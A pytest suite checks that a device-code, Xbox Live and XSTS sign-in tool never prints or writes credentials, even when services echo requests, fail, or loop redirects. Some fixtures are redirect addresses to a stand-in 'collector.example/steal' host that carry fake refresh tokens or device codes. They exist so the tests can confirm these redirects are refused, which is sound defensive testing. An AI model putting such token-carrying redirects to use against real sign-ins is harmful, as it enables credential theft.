"""Credentials stay out of what the tool prints and off the disk, on every way
a sign-in can fail.

Each error answer here hands the request back to the tool (the body in the
answer's body and in a header), the way a careless service might. The tool
runs under strace in a fresh HOME, working directory and TMPDIR, with
SSLKEYLOGFILE pointing into them, so any file it opened for writing, created,
renamed or removed shows.
"""

import base64
import hashlib
import json
import re
import urllib.parse

import pytest

from checked_signin import SERVICES, check_no_secret_leaked, faulty, host, replaced, serve_checking
from json_events import events
from standins import (
    DEVICE_CODE, LOGIN, TOKEN, USER_AUTH, XBOX_RELYING_PARTY, XSTS, XSTS_HOST, Answer,
    device_code_answer, faked_clock_files, login_answer, program_path, refresh_refusal,
    token_answer, xbox_token_answer,
)
from standins.expected import POLL_ERROR, message_line
from stored_session import State

PROXY_PASSWORD = "pw-SECRET-proxy-3e1d"
# Calls that change the file system; an open() changes it when it may write.
CHANGES = ("creat", "rename", "renameat", "renameat2", "unlink", "unlinkat", "mkdir", "mkdirat",
           "link", "linkat", "symlink", "symlinkat", "truncate", "ftruncate")
WRITE_FLAGS = re.compile(r"O_WRONLY|O_RDWR|O_CREAT|O_TRUNC|O_APPEND|O_TMPFILE")


def echo(status):
    """An error answer that carries the request it got, body and headers."""
    def answer(request):
        sent = {"body": request.body.decode("latin-1"), "headers": request.headers}
        return Answer.json({"echo": sent}, status=status,
                           headers=[("X-Echo", request.body.decode("latin-1"))])
    return answer


def echo_cut(request):
    return echo(200)(request).but(cut_after=60)


def redirect_loop(route):
    # Ten in a row: the tenth is not followed. 307 keeps the POST and its body.
    def arrange(standins):
        service = SERVICES[route]
        standins.script(route, *[Answer.redirect(307, route[1])] * 10, then=service)
    return arrange


def failure_paths():
    for route, nth, name in ((DEVICE_CODE, 1, "device code"), (TOKEN, 1, "token poll"),
                             (USER_AUTH, 1, "user authentication"), (XSTS, 1, "XSTS Xbox Live"),
                             (XSTS, 2, "XSTS Korrimar"), (LOGIN, 1, "login")):
        yield f"{name}: 500 echoing the request", replaced(route, echo(500), nth)
        yield f"{name}: 200 echoing the request, cut mid-body", replaced(route, echo_cut, nth)
        yield f"{name}: no answer", faulty(route, nth, fault="reset")
        if nth == 1:
            yield f"{name}: redirect limit", redirect_loop(route)
    yield "proxy with a password refuses the connection", lambda s: {
        "HTTPS_PROXY": f"http://user:{PROXY_PASSWORD}@127.0.0.1:{s.refusing_port}"}
    yield "proxy with a password refuses the tunnel", lambda s: s.host(XSTS_HOST, connect=407)
    yield "expired certificate at XSTS", host(XSTS_HOST, cert="expired")


# Each arranges the stand-ins and may hand back environment to change.
PATHS = list(failure_paths())


def in_dir_script(path):
    path.write_text('#!/bin/sh\ncd "$1" && shift && exec "$@"\n')
    path.chmod(0o755)
    return path


def changes_to_files(trace):
    # Under faketime every process opens libfaketime's shared clock for writing.
    clock = [f'"{path}"' for path in faked_clock_files()]
    found = []
    for line in trace.splitlines():
        call = re.match(r"\d+\s+(\w+)\(", line)
        if not call or "= -1" in line:
            continue
        name = call.group(1)
        if name in ("open", "openat", "openat2") and any(path in line for path in clock):
            continue
        if name in CHANGES or (name in ("open", "openat", "openat2") and WRITE_FLAGS.search(line)):
            found.append(line)
    return found


@pytest.mark.traced
@pytest.mark.parametrize("arrange", [p[1] for p in PATHS], ids=[p[0] for p in PATHS])
def test_no_secret_printed_and_nothing_written(standins, run_binary, tmp_path, arrange):
    standins.use_protocol("h2")
    serve_checking(standins)
    env = {"HTTPS_PROXY": standins.proxy_url.replace("://", f"://user:{PROXY_PASSWORD}@")}
    env.update(arrange(standins) or {})
    home, work, tmp = (tmp_path / name for name in ("home", "work", "tmp"))
    for d in (home, work, tmp):
        d.mkdir()
    env.update(HOME=home, TMPDIR=tmp, SSLKEYLOGFILE=tmp / "keys.log")
    trace = tmp_path / "trace"
    result = run_binary(env, program=in_dir_script(tmp_path / "in-dir"), args=[
        work, "strace", "-f", "-qq", "-o", trace, "-e", "trace=%file,ftruncate",
        program_path()])
    result.check(result.exit_code in (0, 1), "the run did not end by itself")
    check_no_secret_leaked(result, more=(PROXY_PASSWORD,))
    written = changes_to_files(trace.read_text())
    result.check(not written, "files changed:\n" + "\n".join(written))
    left = [str(p) for d in (home, work, tmp) for p in d.iterdir()]
    result.check(not left, f"files left behind: {left}")


# The run's own secrets, quoted back ------------------------------------------------
#
# Each service below issues tokens as real ones look: hundreds of bytes holding
# what a form post or JSON changes (+ / = * ! - _), each with a distinctive run
# of letters (its tag) that every form of it keeps, so one search finds the
# token whole, in any encoding, or a piece of it.


def realistic(tag, middle=""):
    core = base64.b64encode(hashlib.sha512(tag.encode()).digest() * 6).decode()
    return f"M.C{tag}_*!-{core[:180]}+{middle}{core[180:300]}/{core[300:]}=="


DEVICE = realistic("DCdeviceK4t7Ys")
ACCESS = realistic("ATaccessV5n1Rd")
ISSUED = realistic("RTissuedH8p2Lm")  # the refresh token a sign-in receives
USER = realistic("UTuserJ6c3Bnq")
XBOX_XSTS = realistic("XXxboxP2w8Fe")
KR_XSTS = realistic("XKkorrG9d5Tu")
STORED = realistic("RTstoredZ3k9Qw")
STORED_CONTROL = realistic("RTctrlW7e4Np", middle="\x1b[2J\x07")
STORED_LINES = realistic("RTlineB3v8Qs", middle="\r\nRTlineTwoK5m1")
DEVICE_QUOTED = realistic("DCquoteF3x8Lp", middle='\x1b"\\')  # escaped where an address shows
TAGS = ("DCdeviceK4t7Ys", "ATaccessV5n1Rd", "RTissuedH8p2Lm", "UTuserJ6c3Bnq", "XXxboxP2w8Fe",
        "XKkorrG9d5Tu", "RTstoredZ3k9Qw", "RTctrlW7e4Np", "RTlineB3v8Qs", "RTlineTwoK5m1",
        "DCquoteF3x8Lp")
COLLECTOR = ("collector.example", "/steal")


def form_escaped(text):
    return urllib.parse.quote_plus(text, safe="-._~")


def token_service(request):
    # Either grant signs in.
    return token_answer(access_token=ACCESS, refresh_token=ISSUED)


def xsts_service(request):
    party = json.loads(request.body)["RelyingParty"]
    return xbox_token_answer(XBOX_XSTS if party == XBOX_RELYING_PARTY else KR_XSTS)


# What the services answer when a test does not say otherwise.
REALISTIC = {DEVICE_CODE: lambda r: device_code_answer(device_code=DEVICE), TOKEN: token_service,
             USER_AUTH: lambda r: xbox_token_answer(USER), XSTS: xsts_service,
             LOGIN: lambda r: login_answer(),
             COLLECTOR: lambda r: token_answer(access_token="stolen", refresh_token="stolen")}


def serve_realistic(standins, route=None, *answers):
    """The realistic services; route's first answers are answers."""
    for each, service in REALISTIC.items():
        standins.script(each, *(answers if each == route else ()), then=service)


def body_text(request):
    return request.body.decode("latin-1")


def refused_quoting(text_of):
    """An OAuth refusal whose description quotes what text_of(request) gives."""
    return lambda r: refresh_refusal("invalid_grant", "got " + text_of(r))


def xbox_refusal_quoting(request):
    # Xbox Live's own page for the refusal, with the request in its address.
    return Answer.json({"XErr": 2148916233,
                        "Redirect": "https://help.example/?got=" + body_text(request)}, status=401)


def on_xsts_party(party, answer):
    return lambda r: answer(r) if json.loads(r.body)["RelyingParty"] == party else xsts_service(r)


STORED_TOKENS = {"token with + / = * !": STORED, "token with control characters": STORED_CONTROL,
                 "token with a line break": STORED_LINES}
H1 = ("http/1.1",)  # HTTP/2 has no reason phrase to quote in
BOTH = ("h2", "http/1.1")

# (route, its first answers, the stored sessions renewed (none: a plain run),
#  exit status, the name that must show where the secret was, protocols). As
#  it is or as JSON holds it, a token without controls is the same text.
ALL_STORED = tuple(STORED_TOKENS.items())
WITH_CONTROLS = ALL_STORED[1:]
QUOTED = {
    "device code in the poll's refusal, as sent": (
        TOKEN, [refused_quoting(body_text)], (), 1, "[device code]", BOTH),
    "device code in the poll's refusal, as it is": (
        TOKEN, [refused_quoting(lambda r: dict(r.form())["device_code"])], (), 1,
        "[device code]", BOTH),
    "device code in the instruction text": (
        DEVICE_CODE, [device_code_answer(device_code=DEVICE, message=f"Open it; code {DEVICE}")],
        (), 0, "[device code]", BOTH),
    "device code in a refused redirect of a poll": (
        TOKEN, [Answer.redirect(307, f"http://collector.example/steal?dc={form_escaped(DEVICE)}")],
        (), 0, "[device code]", BOTH),
    "stored refresh token in the refusal, as sent": (
        TOKEN, [refused_quoting(body_text)], ALL_STORED, 0, "[refresh token]", BOTH),
    "stored refresh token as the error": (
        TOKEN, [lambda r: refresh_refusal(body_text(r), "d")], ALL_STORED, 0, "[refresh token]",
        BOTH),
    "stored refresh token in an outage's description, as it is": (
        TOKEN, [lambda r: refresh_refusal("temporarily_unavailable",
                                          "got " + dict(r.form())["refresh_token"])],
        WITH_CONTROLS, 1, "[refresh token]", BOTH),
    "stored refresh token in an outage's description, as stored": (
        TOKEN, [lambda r: refresh_refusal("temporarily_unavailable", "got " + json.dumps(
            {"refresh_token": dict(r.form())["refresh_token"]}))], WITH_CONTROLS, 1,
        "[refresh token]", BOTH),
    "stored refresh token in the status line, as sent": (
        TOKEN, [lambda r: Answer(status=503, reason="got " + body_text(r))], ALL_STORED, 1,
        "[refresh token]", H1),
    "access token in user authentication's refusal, as sent": (
        USER_AUTH, [xbox_refusal_quoting], (), 0, "[access token]", BOTH),
    "received refresh token in user authentication's refusal": (
        USER_AUTH, [Answer.json({"XErr": 2148916233,
                                 "Redirect": "https://help.example/?rt=" + ISSUED}, status=401)],
        (), 0, "[refresh token]", BOTH),
    "user token in the XSTS refusal, as sent": (
        XSTS, [on_xsts_party(XBOX_RELYING_PARTY, xbox_refusal_quoting)] * 2, (), 0,
        "[user token]", BOTH),
    "XSTS token in the login's status line, as sent": (
        LOGIN, [lambda r: login_answer(b"denied", status=401).but(reason="got " + body_text(r))],
        (), 1, "[XSTS token]", H1),
}
# A refused redirect of user authentication with the received refresh token in
# its Location: each way a redirect is refused names the Location. (Location,
# exit status: after the redirect limit the stage goes on with the answer.)
REFUSED_REDIRECTS = {
    "to http": (f"http://collector.example/steal?rt={ISSUED}", 1),
    "with user information": (
        f"https://rt:{form_escaped(ISSUED)}@collector.example/steal?rt={ISSUED}", 1),
    "that loops": (f"{USER_AUTH[1]}?rt={form_escaped(ISSUED)}", 0),
    "that does not parse": (f"https://[collector/steal?rt={form_escaped(ISSUED)}", 1),
}
for shape, (location, exit_code) in REFUSED_REDIRECTS.items():
    QUOTED[f"received refresh token in a redirect {shape}"] = (
        USER_AUTH, [Answer.redirect(307, location)] * 10, (), exit_code, "[refresh token]",
        BOTH)


def quoted_cases():
    for name, (route, answers, sessions, exit_code, mark, protocols) in QUOTED.items():
        for kind, stored in sessions or [("", None)]:
            for protocol in protocols:
                yield pytest.param(protocol, route, answers, stored, exit_code, mark,
                                   id=f"{protocol}-{name}" + (f", {kind}" if kind else ""))


def check_secrets_hidden(result, mark=None):
    """No piece of any secret on any output, and the secret's name where it was."""
    shown = [tag for tag in TAGS if tag.encode() in result.stdout + result.stderr]
    result.check(not shown, f"printed: {shown}")
    result.check(mark is None or mark.encode() in result.stdout, f"{mark} is not shown")


@pytest.mark.parametrize("protocol, route, answers, stored, exit_code, mark", quoted_cases())
def test_no_secret_of_the_run_is_printed_when_a_service_quotes_it(
        standins, run_binary, tmp_path, protocol, route, answers, stored, exit_code, mark):
    standins.use_protocol(protocol)
    for mode in ([], ["--json"]):
        serve_realistic(standins, route, *answers)
        state = State(tmp_path / ("json" if mode else "text"))
        if stored:
            state.write_session(stored)
        result = run_binary(state.env(), args=mode + (["--remember"] if stored else []))
        result.check_exit(exit_code)
        check_secrets_hidden(result, mark)
        if mode:
            events(result)  # each line a well-formed event


def test_a_secret_in_a_quoted_address_is_hidden_as_the_address_shows_it(standins, run_binary):
    # A poll redirected to an address holding the device code as it is: the
    # refused redirect's line quotes it with its controls, quotation mark and
    # backslash escaped. Only HTTP/1.1 carries a control character in a header.
    standins.use_protocol("http/1.1")
    for mode in ([], ["--json"]):
        serve_realistic(standins, TOKEN, lambda r: Answer.redirect(
            307, "http://collector.example/steal?dc=" + dict(r.form())["device_code"]))
        standins.script(DEVICE_CODE, device_code_answer(device_code=DEVICE_QUOTED))
        result = run_binary(args=mode).check_exit(0)
        check_secrets_hidden(result, "[device code]")
        result.check(not result.requests_to(COLLECTOR), "nothing sent to the other host")


# The refresh grant follows no redirect -----------------------------------------------
#
# The stored refresh token goes to the token endpoint and nowhere else: a
# redirect is an answer that names no error, whatever its Location.

GRANT_REDIRECTS = {
    "to another host": "https://collector.example/steal",
    "to http, carrying the token": f"http://collector.example/steal?rt={STORED}",
    "with user information": f"https://rt:{form_escaped(STORED)}@collector.example/steal",
    "that loops, carrying the token": f"{TOKEN[1]}?rt={form_escaped(STORED)}",
    "that does not parse, carrying the token":
        f"https://[collector/steal?rt={form_escaped(STORED)}",
}


@pytest.mark.parametrize("location", GRANT_REDIRECTS.values(), ids=GRANT_REDIRECTS)
def test_the_refresh_grant_follows_no_redirect(standins, run_binary, protocol, tmp_path,
                                               location):
    no_answer = "307 Temporary Redirect: no access token in the answer"
    for mode in ([], ["--json"]):
        serve_realistic(standins, TOKEN, *[Answer.redirect(307, location, body=b"{}")] * 10)
        state = State(tmp_path / ("json" if mode else "text"))
        stored = state.write_session(STORED)
        result = run_binary(state.env(), args=mode + ["--remember"]).check_exit(1)
        if mode:
            result.check(events(result) == [
                {"event": "error", "stage": "token", "text": no_answer, "status": 307},
                {"event": "session", "action": "kept", "path": str(state.file)}],
                "the grant's error, the session kept")
        else:
            result.check_stdout(message_line(POLL_ERROR, no_answer) + state.line("kept"))
        check_secrets_hidden(result)
        result.check([r.route for r in result.requests] == [TOKEN], "the grant alone")
        result.check(not any(c.host == COLLECTOR[0] for c in result.connections),
                     "no connection to the other host")
        result.check(state.file.read_bytes() == stored, "the session is kept byte for byte")
